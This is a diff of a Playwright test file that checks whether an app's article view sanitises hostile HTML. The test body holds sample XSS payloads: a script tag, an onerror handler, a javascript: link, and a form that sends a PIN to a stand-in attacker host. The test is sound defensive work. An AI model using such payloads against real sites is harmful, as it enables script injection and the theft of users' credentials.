@@ -88,38 +88,44 @@ for (const [lang, t] of [['id', id], ['en', en]] as const) {
   });
 }
 
-test('an article body with a script, an event handler, a javascript: link and a form shows its text and runs nothing', async ({ page }) => {
-  const hostile =
-    '<p>Tips segar dari Kelvo</p>' +
-    '<script>window.__pwned = "script"</script>' +
-    '<img src="/nowhere.png" onerror="window.__pwned = \'onerror\'">' +
-    '<p><a href="javascript:window.__pwned=\'link\'">Baca selengkapnya</a></p>' +
-    '<form action="https://evil.example/steal"><input name="pin"><button>Kirim</button></form>';
-  await page.route('**/crm/api/banner/type?type=Artikel', async (route) => {
-    const response = await route.fetch();
-    const banners = (await response.json()) as Record<string, unknown>[];
-    await route.fulfill({ response, json: [{ ...banners[0], title: 'Artikel berbahaya', messages: hostile }, ...banners] });
-  });
-  const dialogs: string[] = [];
-  page.on('dialog', (dialog) => {
-    dialogs.push(dialog.message());
-    void dialog.dismiss();
-  });
+test.describe('a hostile article body', () => {
+  // Reading the body (to sanitise it) makes the browser report the event handler it will never run.
+  test.use({ expectedCspReports: ['Executing inline event handler'] });
 
-  await signInToArticles(page);
-  const item = page.locator('.article-pager__page').first().locator('.article-item').first();
-  await expect(item).toContainText('Artikel berbahaya');
-  await item.click();
+  test('an article body with a script, an event handler, a javascript: link and a form shows its text and runs nothing', async ({ page }) => {
+    const hostile =
+      '<p>Tips segar dari Kelvo</p>' +
+      '<script>window.__pwned = "script"</script>' +
+      '<img src="/nowhere.png" onerror="window.__pwned = \'onerror\'">' +
+      '<p><a href="javascript:window.__pwned=\'link\'">Baca selengkapnya</a></p>' +
+      '<form action="https://evil.example/steal"><input name="pin"><button>Kirim</button></form>';
+    await page.route('**/crm/api/banner/type?type=Artikel', async (route) => {
+      const response = await route.fetch();
+      const banners = (await response.json()) as Record<string, unknown>[];
+      await route.fulfill({ response, json: [{ ...banners[0], title: 'Artikel berbahaya', messages: hostile }, ...banners] });
+    });
+    const dialogs: string[] = [];
+    page.on('dialog', (dialog) => {
+      dialogs.push(dialog.message());
+      void dialog.dismiss();
+    });
 
-  const body = page.locator('.kelvo-page[data-route="ArticleDetailRoute"] .article-detail__body');
-  await expect(body.getByText('Tips segar dari Kelvo')).toBeVisible();
-  await expect(body.getByText('Baca selengkapnya')).toBeVisible();
-  await body.getByText('Baca selengkapnya').click({ force: true });
-  await expect(body.locator('script, form, input, button, [onerror]')).toHaveCount(0);
-  await expect(body.locator('a[href]')).toHaveCount(0);
-  // Give an error handler of the broken picture every chance to run.
-  await expect.poll(() => body.locator('img').evaluate((img: HTMLImageElement) => img.complete)).toBe(true);
-  expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
-  expect(dialogs).toEqual([]);
-  await expect(page.locator('.kelvo-page:not([aria-hidden="true"])').last()).toHaveAttribute('data-route', 'ArticleDetailRoute');
+    await signInToArticles(page);
+    const item = page.locator('.article-pager__page').first().locator('.article-item').first();
+    await expect(item).toContainText('Artikel berbahaya');
+    await item.click();
+
+    const body = page.locator('.kelvo-page[data-route="ArticleDetailRoute"] .article-detail__body');
+    await expect(body.getByText('Tips segar dari Kelvo')).toBeVisible();
+    await expect(body.getByText('Baca selengkapnya')).toBeVisible();
+    await body.getByText('Baca selengkapnya').click({ force: true });
+    await expect(body.locator('script, form, input, button, [onerror]')).toHaveCount(0);
+    await expect(body.locator('a[href]')).toHaveCount(0);
+    // The broken picture is not on the picture host, so it went with its error handler.
+    await expect(body.locator('img')).toHaveCount(0);
+    await page.waitForTimeout(300);
+    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined();
+    expect(dialogs).toEqual([]);
+    await expect(page.locator('.kelvo-page:not([aria-hidden="true"])').last()).toHaveAttribute('data-route', 'ArticleDetailRoute');
+  });
 });
